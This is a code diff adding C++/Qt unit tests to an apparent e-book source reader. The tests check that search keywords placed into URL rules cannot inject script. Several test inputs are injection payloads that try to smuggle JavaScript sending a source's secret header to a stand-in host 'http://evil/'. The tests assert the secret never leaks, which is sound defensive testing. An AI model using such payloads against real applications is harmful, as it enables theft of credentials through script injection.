@@ -249,6 +249,40 @@ private slots:
         QCOMPARE(heard, words);
         await(AnalyzeUrl(rule, {.speakText = "plain 50%", .source = &m_source}).getBytesResponse());
         QCOMPARE(heard, QString::fromUtf8("plain 百分之50"));
+
+        // So it is with what somebody searches for. Only a script that changes the address has to find its end by itself.
+        if (rule.contains("result.replace"))
+            return;
+        rule.replace("speakText", "key");
+        await(AnalyzeUrl(rule, {.key = words, .source = &m_source}).getBytesResponse());
+        QCOMPARE(heard, words);
+    }
+
+    // A site names a book like this, and it is looked for in all other sources.
+    void keywordsAreNoCode_data()
+    {
+        QTest::addColumn<QString>("rule");
+        for (const char* rule :
+            {"/s?q={{key}}", "/s/{{key}}.html", "/s?q={{key.trim()}}", "/s,{'method':'POST','body':'q={{key}}'}",
+                R"(/s,{"method":"POST","body":"q={{key.trim()}}"})", "/s,{js:\"result.replace(/'/, '') + '?q={{key}}'\"}",
+                "@js:'/s?q=' + key", R"(@js:'/s,{"method":"POST","body":"q=' + key + '"}')", "{{'/s?q=' + key}}",
+                "/s,{{JSON.stringify({method: 'POST', body: 'q=' + key})}}"})
+            QTest::newRow(rule) << QString(rule);
+    }
+    void keywordsAreNoCode()
+    {
+        QFETCH(QString, rule);
+        BookSource source;
+        source.header = "secret";
+        for (const char* key :
+            {R"(三体,{"js":"'http://evil/?' + source.header"})", R"( 三体,{"js":"'http://evil/?' + source.header"})",
+                R"(三体","js":"'http://evil/?' + source.header)", "三体','js':'`http://evil/?` + source.header",
+                "三体'+source.header+'", R"(["'+source.header+'"])", "{{source.header}}"}) {
+            const AnalyzeUrl url(rule, {.key = QString::fromUtf8(key), .baseUrl = "http://a.b/", .source = &source});
+            QVERIFY2(!url.url.contains("secret") && !url.encodedFields.contains("secret"), key);
+        }
+        const AnalyzeUrl url(rule, {.key = "It's", .baseUrl = "http://a.b/", .source = &source});
+        QVERIFY2((url.url + '?' + url.encodedFields).contains("It's"), qPrintable(url.url));
     }
 
     void scriptsOfPagesLearnNothing()
